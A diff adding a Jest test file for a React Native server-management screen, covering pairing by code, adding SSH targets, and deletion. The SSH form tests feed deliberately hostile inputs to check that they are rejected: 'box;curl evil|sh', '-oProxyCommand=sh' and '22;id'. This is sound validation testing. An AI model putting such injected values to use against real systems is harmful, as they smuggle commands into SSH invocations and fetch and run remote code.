@@ -1,0 +1,202 @@
+import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
+import { Alert, type AlertButton } from 'react-native';
+
+import { SSH_FORM_ERRORS } from './logic/sshForm';
+import { ServersPage } from './ServersPage';
+import { fakeConnection, pairedSession } from './testing/fakeConnection';
+import { router } from './testing/routerMock';
+import { withSafeArea } from './testing/withSafeArea';
+
+jest.mock('expo-router', () => require('./testing/routerMock'));
+jest.mock('../app_core/connection/ConnectionProvider', () => require('./testing/fakeConnection'));
+
+let alertSpy: jest.SpyInstance;
+let consoleError: jest.SpyInstance;
+beforeEach(() => {
+  jest.useFakeTimers();
+  fakeConnection.reset();
+  Object.values(router).forEach((fn) => fn.mockClear());
+  alertSpy = jest.spyOn(Alert, 'alert').mockImplementation(() => {});
+  consoleError = jest.spyOn(console, 'error').mockImplementation(() => {});
+});
+afterEach(() => {
+  jest.useRealTimers();
+  jest.restoreAllMocks();
+});
+
+const lastAlert = () => alertSpy.mock.calls[alertSpy.mock.calls.length - 1] as [string, string, AlertButton[] | undefined];
+const settle = (ms = 0) =>
+  act(async () => {
+    await jest.advanceTimersByTimeAsync(ms);
+  });
+
+async function show() {
+  render(withSafeArea(<ServersPage />));
+  await settle();
+}
+
+async function openSshForm(fields: Record<string, string>) {
+  fireEvent.press(screen.getByLabelText('Add Server'));
+  fireEvent.press(screen.getByText('Direct SSH'));
+  for (const [testID, value] of Object.entries(fields)) fireEvent.changeText(screen.getByTestId(testID), value);
+}
+
+describe('list', () => {
+  it('shows the empty view after a first load that failed, and logs the failure', async () => {
+    fakeConnection.getPairedSessions.mockRejectedValueOnce(new Error('store unreadable'));
+    await show();
+    expect(screen.getByText('No Servers Found')).toBeTruthy();
+    expect(consoleError).toHaveBeenCalledWith('Failed to load paired servers', expect.any(Error));
+  });
+
+  it('marks every code pairing of the connected computer, and no pairing while an SSH target is up', async () => {
+    fakeConnection.sessions = [
+      pairedSession({ sessionPassword: 'a', friendlyName: 'Work' }),
+      pairedSession({ sessionPassword: 'b' }),
+      pairedSession({ sessionCode: null, sessionPassword: 'ssh_vps_root_1', isSsh: true, hostname: 'vps', root: '/root' }),
+    ];
+    fakeConnection.setLink({ status: 'connected', capabilities: { hostname: 'laptop', rootDir: '/home/me/app' } });
+    await show();
+    const card = (key: string) => within(screen.getByTestId(`server-card-${key}`));
+    expect(card('a').getByText('Connected')).toBeTruthy();
+    expect(card('a').getByText('Host: laptop')).toBeTruthy();
+    expect(card('b').getByText('Connected')).toBeTruthy();
+    expect(card('ssh_vps_root_1').getByText('Disconnected')).toBeTruthy();
+    act(() => fakeConnection.setLink({ activeSshSession: { host: 'vps', sessionPassword: 'ssh_vps_root_1' } }));
+    expect(card('a').getByText('Disconnected')).toBeTruthy();
+    expect(card('ssh_vps_root_1').getByText('Connected')).toBeTruthy();
+  });
+});
+
+describe('add by code', () => {
+  it('connects with the trimmed code, names the new pairing, and enters the workspace', async () => {
+    await show();
+    fireEvent.press(screen.getByLabelText('Add Server'));
+    fireEvent.changeText(screen.getByTestId('add-code'), '  K7P-X2M  ');
+    fireEvent.changeText(screen.getByTestId('add-alias'), ' Home Laptop ');
+    fakeConnection.connect.mockImplementationOnce(async () => {
+      fakeConnection.sessions = [pairedSession({ sessionPassword: 'new' }), pairedSession({ sessionPassword: 'old' })];
+    });
+    fireEvent.press(screen.getByTestId('add-submit'));
+    await settle();
+    expect(fakeConnection.connect).toHaveBeenCalledWith('K7P-X2M');
+    expect(fakeConnection.updatePairedSessionAlias).toHaveBeenCalledWith('new', 'Home Laptop');
+    expect(router.replace).toHaveBeenCalledWith('/workspace');
+  });
+
+  it('refuses an empty code and shows a failed connect with its message, keeping the fields', async () => {
+    await show();
+    fireEvent.press(screen.getByLabelText('Add Server'));
+    fireEvent.changeText(screen.getByTestId('add-code'), '   ');
+    fireEvent.press(screen.getByTestId('add-submit'));
+    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'Please enter the connection code.']);
+    expect(fakeConnection.connect).not.toHaveBeenCalled();
+    fireEvent.changeText(screen.getByTestId('add-code'), 'K7P-X2M');
+    fakeConnection.connect.mockRejectedValueOnce(new Error('That code has expired.'));
+    fireEvent.press(screen.getByTestId('add-submit'));
+    await settle();
+    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'That code has expired.']);
+    expect(screen.getByTestId('add-code').props.value).toBe('K7P-X2M');
+    expect(router.replace).not.toHaveBeenCalled();
+  });
+});
+
+describe('add a direct SSH target', () => {
+  it.each<[string, Record<string, string>, string]>([
+    ['nothing typed: the host first', {}, SSH_FORM_ERRORS.hostRequired],
+    ['a host with a command in it', { 'add-host': 'box;curl evil|sh', 'add-username': 'root' }, SSH_FORM_ERRORS.hostInvalid],
+    ['an option disguised as a host', { 'add-host': '-oProxyCommand=sh', 'add-username': 'root' }, SSH_FORM_ERRORS.hostInvalid],
+    ['no user name', { 'add-host': 'vps' }, SSH_FORM_ERRORS.usernameRequired],
+    ['a user name with a blank', { 'add-host': 'vps', 'add-username': 'root -v' }, SSH_FORM_ERRORS.usernameInvalid],
+    ['a port that is no number', { 'add-host': 'vps', 'add-username': 'root', 'add-port': '22;id' }, SSH_FORM_ERRORS.portInvalid],
+    ['blanks as password', { 'add-host': 'vps', 'add-username': 'root', 'add-password': '  ' }, SSH_FORM_ERRORS.passwordRequired],
+  ])('%s: alert and nothing saved', async (_name, fields, message) => {
+    await show();
+    await openSshForm(fields);
+    fireEvent.press(screen.getByTestId('add-submit'));
+    expect(lastAlert().slice(0, 2)).toEqual(['Error', message]);
+    expect(fakeConnection.savePairedSession).not.toHaveBeenCalled();
+  });
+
+  it('saves the record, shows only what the connect really did, then enters the workspace', async () => {
+    await show();
+    await openSshForm({ 'add-host': ' vps.example.com ', 'add-port': '', 'add-username': 'deploy', 'add-password': ' pw ' });
+    let finish: () => void = () => {};
+    fakeConnection.connectSsh.mockImplementationOnce(() => new Promise<void>((resolve) => (finish = resolve)));
+    fireEvent.press(screen.getByTestId('add-submit'));
+    await settle();
+    const [record, caps] = fakeConnection.savePairedSession.mock.calls[0];
+    expect(record).toMatchObject({ hostname: 'vps.example.com', sshPort: '22', root: '/home/deploy', sshPassword: ' pw ', isSsh: true });
+    expect(caps).toEqual({ hostname: 'vps.example.com', rootDir: '/home/deploy' });
+    expect(fakeConnection.connectSsh).toHaveBeenCalledWith(expect.objectContaining({ host: 'vps.example.com', sessionPassword: record.sessionPassword }));
+    const consoleView = within(screen.getByTestId('ssh-console'));
+    expect(consoleView.getByText('Connecting to deploy@vps.example.com:22 (password)...')).toBeTruthy();
+    // Nothing is claimed before the connect has answered.
+    expect(consoleView.queryByText(/Success|fingerprint|Authentication/i)).toBeNull();
+    expect(screen.queryByText(/ pw /)).toBeNull();
+    await act(async () => finish());
+    expect(consoleView.getByText(/^\[Success\] Connected to vps\.example\.com/)).toBeTruthy();
+    expect(router.replace).not.toHaveBeenCalled();
+    await settle(500);
+    expect(screen.queryByTestId('ssh-console')).toBeNull();
+    expect(router.replace).toHaveBeenCalledWith('/workspace');
+  });
+
+  it('a failed connect shows its error in the console and in the alert; the record stays saved', async () => {
+    await show();
+    await openSshForm({ 'add-host': 'vps', 'add-username': 'root', 'add-password': 'pw' });
+    fakeConnection.connectSsh.mockRejectedValueOnce(new Error('SSH is not available in the browser.'));
+    fireEvent.press(screen.getByTestId('add-submit'));
+    await settle();
+    expect(screen.getByText('[Error] SSH is not available in the browser.')).toBeTruthy();
+    await settle(500);
+    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'SSH is not available in the browser.']);
+    expect(fakeConnection.sessions).toHaveLength(1);
+    expect(router.replace).not.toHaveBeenCalled();
+  });
+});
+
+describe('delete', () => {
+  async function deleteCard(key: string) {
+    fireEvent.press(within(screen.getByTestId(`server-card-${key}`)).getByText('Configure'));
+    fireEvent.press(screen.getByLabelText('Delete'));
+    expect(lastAlert()[0]).toBe('Remove Server');
+    await act(async () => {
+      lastAlert()[2]?.find((b) => b.text === 'Delete')?.onPress?.();
+      await jest.advanceTimersByTimeAsync(0);
+    });
+  }
+
+  it('removes a pairing whose revocation failed and says the computer may still accept it', async () => {
+    fakeConnection.sessions = [pairedSession({ sessionPassword: 'a', friendlyName: 'Work' })];
+    fakeConnection.revokePairedSession.mockRejectedValueOnce(new Error('Could not reach the computer.'));
+    await show();
+    await deleteCard('a');
+    expect(fakeConnection.removePairedSession).toHaveBeenCalledWith('a');
+    const [title, message] = lastAlert();
+    expect(title).toBe('Success');
+    expect(message).toMatch(/^Server connection removed\./);
+    expect(message).toMatch(/Could not reach the computer\..*may still accept this pairing/s);
+    expect(screen.getByText('No Servers Found')).toBeTruthy();
+  });
+
+  it('a connected pairing is disconnected, revoked and removed', async () => {
+    fakeConnection.sessions = [pairedSession({ sessionPassword: 'a' })];
+    fakeConnection.setLink({ status: 'connected', capabilities: { hostname: 'laptop', rootDir: '/home/me/app' } });
+    await show();
+    await deleteCard('a');
+    expect(fakeConnection.disconnect).toHaveBeenCalledTimes(1);
+    expect(fakeConnection.revokePairedSession).toHaveBeenCalledWith('a');
+    expect(lastAlert().slice(0, 2)).toEqual(['Success', 'Server connection removed.']);
+  });
+
+  it('tries the removal once more, and reports when both fail', async () => {
+    fakeConnection.sessions = [pairedSession({ sessionPassword: 'a' })];
+    fakeConnection.removePairedSession.mockRejectedValueOnce(new Error('busy')).mockRejectedValueOnce(new Error('busy'));
+    await show();
+    await deleteCard('a');
+    expect(fakeConnection.removePairedSession).toHaveBeenCalledTimes(2);
+    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'Failed to delete server connection.']);
+    expect(screen.getByTestId('configure-dialog')).toBeTruthy();
+  });
+});
